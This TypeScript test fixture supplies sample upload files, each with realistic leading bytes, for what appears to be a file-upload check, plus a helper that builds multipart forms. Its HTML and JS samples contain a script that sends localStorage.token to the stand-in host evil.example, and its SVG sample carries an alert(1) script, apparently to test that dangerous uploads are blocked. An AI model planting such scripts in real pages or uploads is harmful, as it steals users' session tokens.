import { tilePng } from '../http/tilePng.ts'

/** Files whose first bytes are of their kind, as a phone would upload them. */
export const SAMPLE_FILES = {
  png: tilePng('/sample.png'),
  jpg: Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00]),
  pdf: Buffer.from('%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\n%%EOF\n'),
  txt: Buffer.from('借款说明：差旅借款 3000 元\n'),
  doc: Buffer.from([0xd0, 0xcf, 0x11, 0xe0, 0xa1, 0xb1, 0x1a, 0xe1, 0x00, 0x00]),
  xlsx: Buffer.from([0x50, 0x4b, 0x03, 0x04, 0x14, 0x00, 0x06, 0x00]),
  dwg: Buffer.from('AC1032\0\0\0\0'),
  mp4: Buffer.from([0x00, 0x00, 0x00, 0x18, 0x66, 0x74, 0x79, 0x70, 0x6d, 0x70, 0x34, 0x32]),
  html: Buffer.from('<!doctype html><script>fetch("https://evil.example/?t=" + localStorage.token)</script>'),
  svg: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
  js: Buffer.from('fetch("https://evil.example/?t=" + localStorage.token)'),
} as const

/** A multipart body holding one file in the field "file". */
export function fileForm(name: string, bytes: Uint8Array, type = 'application/octet-stream'): FormData {
  const form = new FormData()
  form.append('file', new Blob([new Uint8Array(bytes)], { type }), name)
  return form
}
